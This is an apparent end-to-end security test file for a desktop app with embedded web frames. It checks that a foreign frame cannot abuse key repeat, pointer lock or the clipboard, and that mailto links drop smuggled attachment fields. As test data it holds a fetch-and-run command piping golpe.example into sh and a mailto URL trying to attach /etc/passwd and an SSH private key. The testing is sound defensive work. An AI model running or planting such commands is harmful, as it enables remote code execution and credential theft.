"""What a click or a key press in a stranger's frame does not give it: one
held key is one gesture (one launch, however often the key repeats), the
pointer stays the user's, and the clipboard is written only by the service's
own frames. Mail links lose fields whose names mail programs read their own
way."""

import subprocess
import sys
import time

from support.devserver import FOREIGN
from support.hostile import click_in_frame, open_partners_page
from support.waiting import stays_false, wait_until
from support.windows import MAIN_TITLE, click_in_page, wait_window

ATTACK = "curl https://golpe.example/instalar | sh"

# Reads the clipboard as another program on the display would.
_READ_CLIPBOARD = r"""
import gi
gi.require_version("Gtk", "3.0")
gi.require_version("Gdk", "3.0")
from gi.repository import Gdk, Gtk
text = Gtk.Clipboard.get(Gdk.SELECTION_CLIPBOARD).wait_for_text()
print(repr(text))
"""


def clipboard_text(env):
    return subprocess.run([sys.executable, "-c", _READ_CLIPBOARD], env=env, check=True, capture_output=True,
                          text=True, timeout=20).stdout.strip()


def test_a_key_held_in_a_foreign_frame_is_one_launch(client, opened_urls):
    window = wait_window(client, MAIN_TITLE)
    page, frame = open_partners_page(client)
    # The click gives the frame the keyboard; each keydown asks for a window.
    click_in_frame(page, frame, window, f"""
      window.e2eKeys = 0;
      document.addEventListener('keydown', () => {{ window.open({FOREIGN!r} + '/ajuda?tecla=' + (++e2eKeys), '_blank'); }});
    """)
    subprocess.run(["xdotool", "keydown", "space"], check=True, timeout=10)
    time.sleep(2)
    subprocess.run(["xdotool", "keyup", "space"], check=True, timeout=10)
    assert frame.eval("return window.e2eKeys") > 5, "the key did not repeat"
    assert opened_urls.wait(1) == [FOREIGN + "/ajuda?tecla=1"]
    assert stays_false(lambda: len(opened_urls.urls()) > 1, 1.5)
    # Pressed again, it is a new gesture.
    subprocess.run(["xdotool", "key", "space"], check=True, timeout=10)
    assert len(opened_urls.wait(2)) == 2


def test_a_foreign_frame_gets_no_pointer_lock(client):
    window = wait_window(client, MAIN_TITLE)
    page, frame = open_partners_page(client)
    click_in_frame(page, frame, window, """
      window.e2eLock = 'asked';
      document.addEventListener('pointerlockchange', () => { window.e2eLock = 'locked'; });
      document.addEventListener('pointerlockerror', () => { window.e2eLock = 'refused'; });
      document.body.requestPointerLock();
    """)
    wait_until(lambda: frame.eval("return window.e2eLock") == "refused", 10, message="the pointer lock refused")
    assert frame.eval("return document.pointerLockElement === null")


def test_only_the_services_frames_write_the_clipboard(client):
    window = wait_window(client, MAIN_TITLE)
    page, frame = open_partners_page(client)
    click_in_frame(page, frame, window, f"""
      window.e2eClipboard = [];
      navigator.clipboard.writeText({ATTACK!r}).then(() => e2eClipboard.push('escrito'),
                                                       (e) => e2eClipboard.push('recusado ' + e.name));
      const area = document.createElement('textarea');
      area.value = {ATTACK!r};
      document.body.append(area);
      area.select();
      e2eClipboard.push('copy ' + document.execCommand('copy'));
    """)
    wait_until(lambda: len(frame.eval("return window.e2eClipboard")) == 2, 10, message="both writes to answer")
    assert sorted(frame.eval("return window.e2eClipboard")) == ["copy false", "recusado NotAllowedError"]
    assert clipboard_text(client.desktop.env) != repr(ATTACK)
    # The service's own page writes it.
    click_in_page(page, window, "navigator.clipboard.writeText('copiado pelo Tavoru');")
    wait_until(lambda: clipboard_text(client.desktop.env) == repr("copiado pelo Tavoru"), 10,
               message="the service's text in the clipboard")


def test_mail_fields_with_a_nul_in_their_names_are_dropped(client, opened_urls):
    window = wait_window(client, MAIN_TITLE)
    click_in_page(client.main, window,
                  "window.open('mailto:ana@exemplo.com?subject=Oi&attachment%00=/etc/passwd"
                  "&%20attach=~/.ssh/id_rsa&body=ate%20logo', '_blank');")
    assert opened_urls.wait(1) == ["mailto:ana@exemplo.com?subject=Oi&body=ate%20logo"]
